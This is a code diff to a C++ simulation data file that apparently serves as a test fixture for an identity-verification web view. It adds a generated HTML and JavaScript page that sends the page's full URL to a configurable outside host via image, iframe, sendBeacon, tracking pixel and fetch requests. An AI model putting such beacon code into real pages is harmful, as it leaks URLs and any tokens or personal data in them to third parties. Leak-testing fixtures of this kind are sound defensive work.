@@ -254,4 +254,35 @@ std::string helpPage() {
          "<li>Xác thực mã OTP</li><li>Chụp ảnh giấy tờ và khuôn mặt</li><li>Hoàn tất thông tin</li></ol></body></html>";
 }
 
+std::string leakAttempts(const std::string& outsideUrl) {
+  return "<p id=\"leak-state\" data-done=\"false\"></p>"
+         "<img id=\"leak-picture\" referrerpolicy=\"unsafe-url\" src=\"" + outsideUrl + "picture.png\">"
+         "<iframe id=\"leak-frame\" referrerpolicy=\"unsafe-url\" src=\"" + outsideUrl + "frame.html\"></iframe>"
+         "<script>(function () {"
+         "var out = '" + outsideUrl + "';"
+         "var address = encodeURIComponent(location.href);"
+         "function ended(element, done) {"
+         "  return new Promise(function (resolve) {"
+         "    if (done) resolve();"
+         "    element.addEventListener('load', resolve);"
+         "    element.addEventListener('error', resolve);"
+         "  });"
+         "}"
+         "function atMost(attempt) {"
+         "  return Promise.race([attempt, new Promise(function (resolve) { setTimeout(resolve, 3000); })]);"
+         "}"
+         "var picture = document.getElementById('leak-picture');"
+         "var attempts = [ended(picture, picture.complete), ended(document.getElementById('leak-frame'), false)];"
+         "navigator.sendBeacon(out + 'beacon', address);"
+         "var beacon = new Image();"
+         "attempts.push(ended(beacon, false));"
+         "beacon.src = out + 'pixel.gif?from=' + address;"
+         "attempts.push(fetch(out + 'fetch?from=' + address, {mode: 'no-cors', referrerPolicy: 'unsafe-url'})"
+         "  .catch(function () {}));"
+         "Promise.all(attempts.map(atMost)).then(function () {"
+         "  document.getElementById('leak-state').dataset.done = 'true';"
+         "});"
+         "})();</script>";
+}
+
 }  // namespace sim::data
